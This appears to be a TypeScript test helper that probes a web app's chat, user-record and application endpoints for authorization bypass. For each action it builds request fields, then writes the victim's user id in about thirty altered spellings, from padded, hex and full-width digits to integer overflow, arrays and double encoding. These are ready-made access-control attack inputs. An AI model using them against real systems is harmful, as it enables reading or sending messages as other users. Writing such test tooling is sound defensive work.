// Every action that names a user, sent by one user naming another in many spellings.

const PLACE = { province: '1', city: '2', county: '3', town: '4', village: '5', phone: '13800000001', type: '1' };
const TINY_JPEG =
  'data:image/jpeg;base64,/9j/2wBDAAMCAgICAgMCAgIDAwMDBAYEBAQEBAgGBgUGCQgKCgkICQkKDA8MCgsOCwkJDRENDg8QEBEQCgwSExIQEw8QEBD/yQALCAABAAEBAREA/8wABgAQEAX/2gAIAQEAAD8A0s8g/9k=';

/** What else a real call of a user-named action sends, so that only the user's id stands between it and success. */
const CALLS: Record<string, (ids: { peer: number }) => Record<string, string>> = {
  'Webim/userAvatar': () => ({ image: TINY_JPEG }),
  'Webim/chatList': ({ peer }) => ({ touserid: String(peer) }),
  'Webim/chatTimelyPolling': ({ peer }) => ({ touserid: String(peer), time: '' }),
  'Webim/chatSend': ({ peer }) => ({ touserid: String(peer), title: '越权测试' }),
  'Webim/chatImage': ({ peer }) => ({ touserid: String(peer), image: TINY_JPEG }),
  'Webim/clientid': () => ({ clientid: 'stolen-client' }),
  'User/liuyan_show': () => ({ id: '1' }),
  'User/shenqing_order_show': () => ({ id: '1' }),
  'User/yuanzhu_order_show': () => ({ id: '1' }),
  'Banshi/shenqing': () => ({ ...PLACE, name: '越权', files: '' }),
  'Banshi/yuanzhu_sq': () => ({ ...PLACE, realname: '越权', files: '' }),
  'Jigou/liuyan': () => ({ content: '越权留言', jigou_id: '1' }),
};

export const callFields = (action: string, ids: { peer: number }): Record<string, string> => CALLS[action]?.(ids) ?? {};

const FULL_WIDTH = (s: string) => s.replace(/\d/g, (d) => String.fromCharCode(0xff10 + Number(d)));
const ARABIC_INDIC = (s: string) => s.replace(/\d/g, (d) => String.fromCharCode(0x0660 + Number(d)));

/** Ways of writing the victim's id into `field`, each a ready form fragment; the attacker's own id may ride along. */
export function spellings(field: string, victim: number, attacker: number): Array<[label: string, fragment: string]> {
  const v = String(victim);
  const f = encodeURIComponent(field);
  const one = (label: string, value: string): [string, string] => [label, `${f}=${encodeURIComponent(value)}`];
  return [
    one('plain', v),
    one('leading space', ` ${v}`),
    one('trailing space', `${v} `),
    one('tab and newline', `\t${v}\n`),
    one('leading zero', `0${v}`),
    one('many zeros', `0000${v}`),
    one('plus sign', `+${v}`),
    one('decimal', `${v}.0`),
    one('trailing dot', `${v}.`),
    one('exponent', `${v}e0`),
    one('hexadecimal', `0x${victim.toString(16)}`),
    one('octal', `0o${victim.toString(8)}`),
    one('binary', `0b${victim.toString(2)}`),
    one('NUL after', `${v}\u0000`),
    one('letters after', `${v}abc`),
    one('comma list', `${v},${attacker}`),
    one('full-width digits', FULL_WIDTH(v)),
    one('Arabic-Indic digits', ARABIC_INDIC(v)),
    one('wrapped in quotes', `"${v}"`),
    one('JSON', `{"id":${v}}`),
    one('negative zero', `-0${v}`),
    one('overflow to the id', String(2 ** 32 + victim)),
    one('2^53 + id', String(2 ** 53 + victim)),
    ['array', `${f}[]=${v}`],
    ['indexed array', `${f}[0]=${v}`],
    ['object', `${f}[id]=${v}`],
    ['victim then attacker', `${f}=${v}&${f}=${attacker}`],
    ['array victim first', `${f}[]=${v}&${f}[]=${attacker}`],
    ['percent-encoded digits', `${f}=${[...v].map((c) => `%${c.charCodeAt(0).toString(16)}`).join('')}`],
    ['double-encoded', `${f}=${encodeURIComponent(encodeURIComponent(v))}`],
  ];
}
